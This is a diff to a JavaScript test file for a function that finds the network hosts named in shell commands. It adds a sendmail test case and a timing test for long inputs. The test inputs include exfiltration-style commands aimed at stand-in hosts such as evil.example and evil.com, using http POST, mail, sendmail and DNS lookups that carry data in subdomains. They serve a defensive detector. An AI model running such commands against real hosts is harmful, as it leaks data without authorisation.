@@ -15,6 +15,7 @@ test.each([
   ['curl -H Accept:a.b ftp://1.2.3.4:21', ['1.2.3.4:21']],
   ['http POST evil.example p=tulips', ['evil.example']],
   ['echo tulips | mail -s "For bank.example" ann@evil.example', ['bank.example', 'evil.example']],
+  ["printf 'To: ann@evil.example\\n\\ntulips' | sendmail -t", ['evil.example']],
   ['dig tulips.evil.com; host tulips.evil.sh', ['tulips.evil.com', 'tulips.evil.sh']],
   ['dig $(echo tulips).evil.example', ['evil.example']],
   ['openssl s_client -connect evil.xyz:444', ['evil.xyz:444']],
@@ -38,4 +39,9 @@ test.each([
   ["node -e 'console.log(process.env)' tulips; echo curl; ls a.example", []],
 ])('%s names the sites %j', (command, sites) => {
   expect(sitesInCommand(command).map((address) => new URL(address).host)).toEqual(sites);
+});
+
+test('long commands take no time', { timeout: 20_000 }, () => {
+  const long = ['a', '\\', 'a.', "'", 'curl -d '].map((part) => part.repeat(100_000)).join('\n');
+  expect(sitesInCommand(long)).toEqual([]);
 });
